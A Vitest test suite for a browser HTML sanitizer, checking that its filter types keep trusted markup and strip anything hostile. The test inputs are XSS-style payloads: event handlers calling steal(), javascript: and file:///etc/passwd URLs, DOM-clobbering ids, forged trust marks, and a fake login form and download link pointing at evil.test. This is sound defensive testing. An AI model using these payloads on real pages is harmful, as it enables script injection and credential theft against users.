// @vitest-environment jsdom
import { beforeAll, describe, expect, it } from 'vitest';
import { defineInnerSafeHTML, filterByType, isAllowedUrl, safeHtmlOf, xssFilterClass } from './safeHtml';

const own = (html: string, tag = 'span') => `<${tag} class="${xssFilterClass}">${html}</${tag}>`;

beforeAll(() => defineInnerSafeHTML());

describe('innerSafeHTML', () => {
  it.each([
    ['a record without value', { type: 'default-white-type' }, ''],
    ['a record whose value is null', { value: null }, ''],
    ['a bare number', 5, ''],
    ['a list', ['<b>x</b>'], ''],
    ['a non-text value with a type', { value: 5, type: 'default-white-type' }, '5'],
  ])('writes %s as %j', (_name, value, expected) => {
    const el = document.createElement('div');
    el.innerHTML = '<i>old</i>';
    el.innerSafeHTML = value;
    expect(el.innerHTML).toBe(expected);
  });

  it('reads back the element’s current HTML', () => {
    const el = document.createElement('div');
    el.innerSafeHTML = own('hi');
    expect(el.innerSafeHTML).toBe(el.innerHTML);
    expect(el.innerHTML).toBe(own('hi'));
  });

  it('filters a plain text as the default class type', () => {
    expect(safeHtmlOf('<b>bold</b>' + own('kept'))).toBe('bold' + own('kept'));
  });
});

describe('default-class-type', () => {
  it('keeps elements the client marked and gives the others way to their text', () => {
    const emoji = `<img class="${xssFilterClass}" src="https://a.test/e.png">`;
    expect(filterByType(`<div><p>x</p>${own(emoji + '<img src="https://a.test/t.png">')}</div>`)).toBe(`x${own(emoji)}`);
  });

  it.each([
    ['the bare class name', 'xssFilterClass'],
    ['the prefix with a guessed value', 'xssf_0000000000000000'],
  ])('does not honour %s written by outside HTML', (_name, forged) => {
    expect(filterByType(`<div class="${forged}" onclick="steal()">x</div>`)).toBe('x');
  });

  it('filters a marked element’s attributes like any other', () => {
    const out = filterByType(`<img class="${xssFilterClass}" src="x" onerror="steal()">`);
    expect(out).toBe(`<img class="${xssFilterClass}">`);
  });

  it.each([
    ['an emoji of the bundle', 'static/image/emotion/emoji_1f44d.png', true],
    ['a compound emoji of the bundle', 'static/image/emotion/emoji/emoji_1f44d.png', true],
    ['a document icon from the root', '/static/image/document/icon_sheet.png', true],
    ['a step out of the folder', 'static/image/../../secret.png', false],
    ['another host', '//evil.test/static/image/a.png', false],
    ['a query', 'static/image/a.png?track=1', false],
    ['another folder', 'static/other/a.png', false],
    ['a scheme in front', 'javascript:static/image/a.png', false],
  ])('the client’s own pictures: %s keeps its address: %s', (_name, src, kept) => {
    expect(filterByType(`<img class="${xssFilterClass}" src="${src}">`).includes('src=')).toBe(kept);
  });

  it('lets the bundle’s picture paths through as pictures only, not as links', () => {
    expect(filterByType(`<a class="${xssFilterClass}" href="static/image/a.png">x</a>`)).toBe(`<a class="${xssFilterClass}">x</a>`);
  });

  it('keeps only the filter class of a marked element', () => {
    expect(filterByType(`<span class="${xssFilterClass} evil">a</span>`)).toBe(own('a'));
  });

  it.each([
    ['https link', 'https://a.test/p?q=1', true],
    ['http link', 'http://a.test', true],
    ['mailto link', 'mailto:a@b.test', true],
    ['javascript', 'javascript:alert(1)', false],
    ['data', 'data:text/html,<b>', false],
    ['file', 'file:///etc/passwd', false],
    ['relative', '/index.html', false],
    ['unlisted scheme', 'rarudazavivu://open', false],
  ])('links: %s passes the URL test: %s', (_name, href, kept) => {
    const out = filterByType(`<a class="${xssFilterClass}" href="${href}">go</a>`);
    expect(out.includes('href=')).toBe(kept);
    expect(isAllowedUrl(href)).toBe(kept);
  });
});

describe('default-white-type', () => {
  it('keeps the default white list, drops scripts and handlers, and applies the URL test', () => {
    const out = filterByType(
      `<p class="x">a<script>steal()</script><a class="${xssFilterClass}" href="javascript:steal()">l</a><img src="ftp://h/x" onerror="s()"></p>`,
      'default-white-type',
    );
    expect(out).toBe(`<p class="x">a<a class="${xssFilterClass}">l</a><img></p>`);
  });

  it('strips a forged trust mark but keeps other classes', () => {
    expect(filterByType('<b class="xssFilterClass keep">a</b>', 'default-white-type')).toBe('<b class="keep">a</b>');
  });
});

describe('app-card-type', () => {
  it('turns </br> into line breaks and keeps only a[href], br and div[class]', () => {
    const out = filterByType(
      `<div class="card" id="x" onclick="s()">t</br><span>in</span><a class="${xssFilterClass}" href="https://a.test" target="_blank">l</a><img src="https://a.test/i.png"></div>`,
      'app-card-type',
    );
    expect(out).toBe('<div class="card">t<br>in<a href="https://a.test">l</a></div>');
  });

  it('applies the URL test to card links too', () => {
    const link = (href: string, text: string) => `<a class="${xssFilterClass}" href="${href}">${text}</a>`;
    expect(filterByType(link('javascript:steal()', 'l') + link('vbscript:x', 'm'), 'app-card-type')).toBe('<a>l</a><a>m</a>');
  });
});

describe('every type refuses what takes over the page', () => {
  const TYPES = ['default-class-type', 'default-white-type', 'app-card-type', 'some-other-type'] as const;
  // Each body is wrapped in an element the type keeps, so that only the hostile part can go.
  const keptBy = (type: string, html: string) => (type === 'app-card-type' ? `<div>${html}</div>` : own(html, 'div'));
  const HOSTILE: [string, string, RegExp][] = [
    [
      'a login form with its action, method, password field and button',
      '<form action="https://evil.test/steal" method="post"><input type="text" name="u"><input type="password" name="p"><button type="submit">登录</button></form>',
      /<(form|input|button)\b|action=|method=|password/i,
    ],
    ['a select with options', '<select name="s"><optgroup label="g"><option value="1">one</option></optgroup></select>', /<(select|option|optgroup)\b/i],
    ['a text area, a field set with its legend and a label', '<fieldset><legend>l</legend><label for="t">t</label><textarea>x</textarea></fieldset>', /<(fieldset|legend|label|textarea)\b/i],
    ['a data list and an output', '<datalist id="d"><option value="x"></option></datalist><output name="o">o</output>', /<(datalist|output|option)\b/i],
    ['a formaction on a kept element', `<div class="${xssFilterClass}" formaction="https://evil.test/">x</div>`, /formaction/i],
    ['an element named to clobber a global', `<a class="${xssFilterClass}" id="__pwned" href="https://a.test/">x</a><div class="${xssFilterClass}" id="cfg">y</div>`, /\bid=/i],
    ['an element named to clobber the document', `<img class="${xssFilterClass}" name="cookie" src="https://a.test/i.png"><div class="${xssFilterClass}" name="body">b</div>`, /\bname=/i],
    ['a download link', `<a class="${xssFilterClass}" download="run.sh" href="https://evil.test/run.sh">get</a>`, /download/i],
    ['an anchor the client did not build', '<a href="https://evil.test/phish">看看</a>', /<a\b/i],
    ['an anchor with a forged mark', '<a class="xssFilterClass" href="https://evil.test/">x</a><a class="xssf_0000000000000000" href="https://evil.test/">y</a>', /<a\b/i],
  ];
  const cases = TYPES.flatMap((type) => HOSTILE.map(([name, html, banned]) => [type, name, html, banned] as const));

  it.each(cases)('%s: %s is dropped', (type, _name, html, banned) => {
    const out = filterByType(keptBy(type, html), type);
    expect(out).not.toMatch(banned);
    // The words the user was shown stay as text.
    const words = parseText(html);
    if (words) expect(parseText(out)).toContain(words);
  });

  it.each(TYPES)('%s: no element of a hostile body becomes a property of the window or the document', (type) => {
    const host = document.createElement('div');
    document.body.append(host);
    host.innerSafeHTML = {
      value: keptBy(type, `<a class="${xssFilterClass}" id="__pwned" href="https://a.test/">a</a><img name="__pwnedImg"><form name="__pwnedForm"></form>`),
      type,
    };
    expect((window as unknown as Record<string, unknown>).__pwned).toBeUndefined();
    expect((document as unknown as Record<string, unknown>).__pwnedImg).toBeUndefined();
    expect((document as unknown as Record<string, unknown>).__pwnedForm).toBeUndefined();
    host.remove();
  });

  it.each([
    ['default-class-type', `<a class="span_link_msg ${xssFilterClass}" href="https://a.test/">a</a>`, `<a class="${xssFilterClass}" href="https://a.test/">a</a>`],
    ['default-white-type', `<a class="span_link_msg ${xssFilterClass}" href="https://a.test/">a</a>`, `<a class="span_link_msg ${xssFilterClass}" href="https://a.test/">a</a>`],
    ['app-card-type', `<a class="${xssFilterClass}" href="https://a.test/">a</a>`, '<a href="https://a.test/">a</a>'],
  ])('%s keeps a link the client built', (type, html, expected) => {
    expect(filterByType(html, type)).toBe(expected);
  });
});

/** The text a body shows, as the parser reads it. */
function parseText(html: string): string {
  const el = document.createElement('div');
  el.innerHTML = html;
  return (el.textContent ?? '').trim();
}
